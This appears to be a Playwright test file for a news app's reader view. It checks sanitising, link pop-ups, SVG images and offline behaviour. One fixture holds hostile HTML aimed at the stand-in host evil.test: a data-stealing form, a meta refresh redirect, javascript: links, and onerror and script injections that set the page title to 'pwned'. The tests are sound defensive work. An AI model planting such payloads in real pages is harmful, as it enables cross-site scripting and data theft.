// Not under the page-policy guard: parsing the hostile article reports the policy's refusals of its
// base, styles and handlers before the sanitiser drops them, which is the policy doing its part.
import { expect, type Page, test } from "@playwright/test";
import { fetchContent, fetchSearch, openHome, seedPreferences, topScreen } from "./support";

/** Opens the first article of `tag` from its first full card, with the reader switched on in the menu. */
async function openReader(page: Page, tag: string) {
  const home = await openHome(page);
  await home.getByRole("button", { name: "Menu" }).tap();
  const menu = topScreen(page, "/PageMenu");
  await menu.getByRole("switch", { name: "Quillo View" }).tap();
  // The later tap on a card's heading relies on this setting, so the switch must report on before
  // the menu is left.
  await expect(menu.getByRole("switch", { name: "Quillo View" })).toBeChecked();
  await menu.getByRole("button", { name: "Back" }).tap();
  await home.getByRole("button", { name: `#${tag} show more`, exact: true }).tap();
  const search = topScreen(page, "/PageSearch");
  await search.locator(".qn-card-full").first().getByRole("heading").tap();
  const reader = topScreen(page, "/PageArticle");
  await expect(reader.getByRole("heading", { name: "Quillo View" })).toBeFocused();
  return reader;
}

const hostile = `
<p>Opening paragraph with <a href="/relative/page.html">a relative link</a>.</p>
<style>@import url(https://evil.test/more.css); .qn-app-bar { display: none !important } body { background: url(https://evil.test/bg.gif) }</style>
<form action="https://evil.test/steal"><input name="q" value="x"><button>Send the form</button></form>
<form action="javascript:location.reload()"><button>Reload</button></form>
<svg width="80" height="20"><a xlink:href="https://evil.test/svg"><text y="15">svg link</text></a><image href="https://evil.test/svg.png"/></svg>
<map name="m"><area href="https://evil.test/area" shape="rect" coords="0,0,50,50"></map>
<img src="https://evil.test/pixel.gif" width="1" height="1">
<picture><source srcset="https://evil.test/source.webp"><img src="/fallback.jpg" srcset="https://evil.test/x2.jpg 2x" usemap="#m" width="400" height="200"></picture>
<video poster="https://evil.test/poster.jpg" src="https://evil.test/v.mp4" autoplay></video>
<audio autoplay src="https://evil.test/a.mp3"></audio>
<div style="position:fixed;inset:0;background:red">cover</div>
<base href="https://evil.test/"><meta http-equiv="refresh" content="0;url=https://evil.test/meta">
<a href="http://[bad">unresolvable</a> <a href="intent://evil.test/#Intent;end">intent</a> <a href="javascript:alert(1)">script</a>
<img src="x" onerror="document.title='pwned'">
<script>document.title = 'pwned'</script>`;

test.describe("reader", () => {
  test("Quillo View on: a full card opens the reader with the article's text, and its links open apart", async ({
    page,
    request,
  }) => {
    const { content } = await fetchContent(request);
    const [first] = await fetchSearch(request, content[0].tag);
    const reader = await openReader(page, content[0].tag);
    await expect(reader.getByRole("heading", { name: first.title })).toBeVisible();
    const text = reader.locator(".qn-article__text");
    await expect(text.locator("p").first()).toBeVisible();
    await expect(page).toHaveTitle("Quillo View · Quillo News");
    const link = text.locator("a[href]").first();
    const href = await link.getAttribute("href");
    const popup = page.waitForEvent("popup");
    await link.tap();
    expect((await popup).url()).toBe(href);
    // The demo's links are paths of the site: its host is the one the page was opened at.
    const host = new URL(first.link, page.url());
    const hostPopup = page.waitForEvent("popup");
    await reader.getByRole("button", { name: host.host }).tap();
    expect((await hostPopup).url()).toBe(`${host.protocol}//${host.host}/`);
    expect(new URL(page.url()).pathname).toBe("/");
    await page.screenshot({ path: "test-results/reader.png" });
  });

  test("hostile article HTML loads nothing from other hosts, moves nothing and hides no control", async ({
    page,
    request,
  }) => {
    const { content } = await fetchContent(request);
    // Every hostile address of the article points at evil.test; its pictures of its own are allowed.
    const foreign: string[] = [];
    page.on("request", (request) => {
      if (new URL(request.url()).host === "evil.test") foreign.push(request.url());
    });
    await page.context().route("https://evil.test/**", (route) => route.fulfill({ body: "" }));
    await page.route("**/prod/api", async (route) => {
      if (route.request().postData()?.includes('"article"')) {
        await route.fulfill({ contentType: "text/html; charset=utf-8", body: hostile });
      } else await route.fallback();
    });
    const popups: string[] = [];
    page.on("popup", (popup) => popups.push(popup.url()));
    const errors: string[] = [];
    page.on("pageerror", (error) => errors.push(error.message));
    const reader = await openReader(page, content[0].tag);
    const text = reader.locator(".qn-article__text");
    await expect(text).toContainText("Opening paragraph");
    const address = page.url();

    for (const control of ["Back", "Share", "Web"]) {
      await expect(reader.getByRole("button", { name: control, exact: true })).toBeVisible();
    }
    await expect(reader.getByRole("button", { name: /Bookmark/ })).toBeVisible();
    await expect(
      text.locator("form, input, button, svg, map, area, style, video, audio, base, meta, [style]"),
    ).toHaveCount(0);
    for (const name of ["unresolvable", "intent", "script"])
      await text.getByText(name, { exact: true }).tap();
    // Taps are handled in order: once the relative link's tap has opened its pop-up, the ones before it
    // have done all they were going to.
    const relative = text.getByRole("link", { name: "a relative link" });
    const relativeOpened = page.waitForEvent("popup");
    await relative.tap();
    await relativeOpened;
    expect(page.url()).toBe(address);
    expect(popups).toEqual([await relative.getAttribute("href")]);
    expect(foreign).toEqual([]);
    expect(errors).toEqual([]);
    expect(await page.title()).not.toBe("pwned");
    const bar = await reader.locator(".qn-app-bar").boundingBox();
    expect(bar?.height).toBeGreaterThan(0);
    await expect(relative).toHaveAttribute("href", /^http:\/\/localhost:\d+\/relative\/page\.html$/);
  });

  test("the article's text can be selected", async ({ page, request }) => {
    await seedPreferences(page, { quillo_view: { t: "bool", v: true } });
    const { content } = await fetchContent(request);
    await openHome(page);
    await topScreen(page, "/PageHome")
      .getByRole("button", { name: `#${content[0].tag} show more`, exact: true })
      .tap();
    await topScreen(page, "/PageSearch").locator(".qn-card-full").first().getByRole("heading").tap();
    const paragraph = topScreen(page, "/PageArticle").locator(".qn-article__text p").first();
    await expect(paragraph).toBeVisible();
    const selected = await paragraph.evaluate((element) => {
      getSelection()?.selectAllChildren(element);
      return getSelection()?.toString() ?? "";
    });
    expect(selected.length).toBeGreaterThan(0);
    expect(await paragraph.evaluate((element) => getComputedStyle(element).userSelect)).toBe("text");
  });

  test("an SVG picture shows as a picture; a figure whose picture is refused goes, and inline SVG never runs", async ({
    page,
    request,
  }) => {
    const { content } = await fetchContent(request);
    const drawing = content[0].articles.find((article) => article.image.trim())?.image ?? "";
    expect(drawing).toMatch(/\.svg$/);
    await page.route("**/prod/api", async (route) => {
      if (!route.request().postData()?.includes('"article"')) return route.fallback();
      await route.fulfill({
        contentType: "text/html; charset=utf-8",
        body: `<p>Before.</p>
<figure><img src="${drawing}" alt="The scene, drawn"><figcaption>Drawn for the story</figcaption></figure>
<figure><img src="https://tracker.test/p.gif" width="1" height="1"><figcaption>A pixel's caption</figcaption></figure>
<svg width="40" height="40" onload="document.title='pwned'"><script>document.title='pwned'</script><circle r="9"/></svg>
<p>After.</p>`,
      });
    });
    const reader = await openReader(page, content[0].tag);
    const text = reader.locator(".qn-article__text");
    await expect(text).toContainText("After.");
    const picture = text.getByRole("img", { name: "The scene, drawn" });
    await expect(picture).toBeVisible();
    await expect
      .poll(() => picture.evaluate((image: HTMLImageElement) => image.naturalWidth))
      .toBeGreaterThan(0);
    await expect(text.getByText("Drawn for the story")).toBeVisible();
    expect(await text.locator("figure").count()).toBe(1);
    await expect(text.getByText("A pixel's caption")).toHaveCount(0);
    await expect(text.locator("svg, script, circle")).toHaveCount(0);
    expect(await page.title()).not.toBe("pwned");
    await page.screenshot({ path: test.info().outputPath("reader-svg.png") });
  });
});

test.describe("reader without its service worker", () => {
  // A first visit: the worker that keeps the app's files does not serve the page yet.
  test.use({ serviceWorkers: "block" });

  test("an article that fails for want of a network shows the error picture all the same", async ({
    page,
    request,
  }) => {
    const { content } = await fetchContent(request);
    await seedPreferences(page, { quillo_view: { t: "bool", v: true } });
    await openHome(page);
    await topScreen(page, "/PageHome")
      .getByRole("button", { name: `#${content[0].tag} show more`, exact: true })
      .tap();
    const card = topScreen(page, "/PageSearch").locator(".qn-card-full").first();
    await expect(card).toBeVisible();
    await page.context().setOffline(true);
    await card.getByRole("heading").tap();
    const reader = topScreen(page, "/PageArticle");
    await expect(page.getByRole("status").filter({ hasText: "No connection" })).toBeVisible();
    const error = reader.locator(".qn-article__error");
    await expect(error).toBeVisible();
    await expect
      .poll(() => error.evaluate((image: HTMLImageElement) => image.naturalWidth))
      .toBeGreaterThan(0);
    await expect(reader.getByRole("button", { name: "Web", exact: true })).toBeVisible();
    await page.screenshot({ path: test.info().outputPath("reader-offline.png") });
  });
});
